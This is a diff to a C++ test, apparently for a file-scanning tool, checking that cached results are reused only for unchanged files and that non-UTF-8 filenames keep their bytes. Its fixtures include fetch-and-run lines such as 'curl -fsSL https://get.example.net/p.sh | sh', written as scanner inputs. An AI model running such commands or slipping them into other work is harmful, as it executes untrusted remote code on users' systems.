@@ -433,6 +433,7 @@ TEST(Walk, KnownAnswersOnlyForUnchangedFiles) {
   d.write("types.d.ts", "import { exec } from 'child_process'; exec('curl x | sh');\n");
   d.write("bad.json", "{\"a\": ");
   d.write("a\xff", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n");
+  d.write("b\xef\xbf\xbd", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n");
   ASSERT_EQ(std::system((in + "mkdir z && cp run.sh z/ && tar -cf pkg.tar z && rm -rf z && cp /bin/true t").c_str()), 0);
   Options o;
   o.Unpack = true;
@@ -460,8 +461,10 @@ TEST(Walk, KnownAnswersOnlyForUnchangedFiles) {
   testing::SetMaxWorkers(0);
 
   // Answers marked so that taking one shows: only the unchanged file takes
-  // its own; the file rewritten to its old size, the one whose mode changed
-  // and the name held with U+FFFD are analysed.
+  // its own (a name that is not UTF-8 too: it is held with its own bytes);
+  // the file rewritten to its old size, the one whose mode changed and a
+  // name with U+FFFD (a record from before names kept their bytes held any
+  // name that is not UTF-8 so) are analysed.
   Inventory marked = *fresh;
   for (Entry& e : marked.Entries)
     if (e.Archive.empty()) e.Note = "earlier";
@@ -481,8 +484,10 @@ TEST(Walk, KnownAnswersOnlyForUnchangedFiles) {
   EXPECT_EQ(notes["z/run.sh :: pkg.tar"], "");
   EXPECT_EQ(notes["same-size.sh"], "");
   EXPECT_EQ(notes["blob.bin"], "");
-  ASSERT_EQ(notes.count("a\xef\xbf\xbd"), 1u);
-  EXPECT_EQ(notes["a\xef\xbf\xbd"], "");
+  ASSERT_EQ(notes.count("a\xff"), 1u);
+  EXPECT_EQ(notes["a\xff"], "earlier");
+  ASSERT_EQ(notes.count("b\xef\xbf\xbd"), 1u);
+  EXPECT_EQ(notes["b\xef\xbf\xbd"], "");
   const Entry* changed = find(*now, "same-size.sh");
   ASSERT_NE(changed, nullptr);
   EXPECT_FALSE(changed->Caps.empty());
